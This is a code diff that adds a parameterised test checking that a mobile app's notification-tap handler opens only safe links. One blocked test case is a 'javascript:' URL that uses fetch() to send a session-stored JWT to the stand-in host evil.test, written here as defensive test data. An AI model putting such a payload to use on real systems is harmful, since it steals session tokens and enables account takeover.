@@ -193,6 +193,24 @@ describe('subscribeToNotificationLinks', () => {
     subscription.remove();
   });
 
+  it.each([
+    ['a link into the app', 'mivalo-specialist://chat/3', true],
+    ['a web page', 'https://mivalo.test/news/1', true],
+    ['script', 'javascript:fetch("//evil.test?"+sessionStorage.dusmek_jwt)', false],
+    ['an Android intent', 'intent://chat/3#Intent;scheme=mivalo;end', false],
+  ])('opens a tapped notification’s link only when it is safe: %s', (_, url, opens) => {
+    const subscription = subscribeToNotificationLinks();
+    notifications.__tap(tap('n4', { type: 'message', url }));
+    if (opens) {
+      expect(openURL).toHaveBeenCalledWith(url);
+      expect(alert).not.toHaveBeenCalled();
+    } else {
+      expect(openURL).not.toHaveBeenCalled();
+      expect(alert).toHaveBeenCalledWith('Ошибка', 'Некорректная ссылка', undefined);
+    }
+    subscription.remove();
+  });
+
   it('does nothing for a tap without a confirmation or a link', () => {
     const subscription = subscribeToNotificationLinks();
     notifications.__tap(tap('n3', { type: 'message' }));
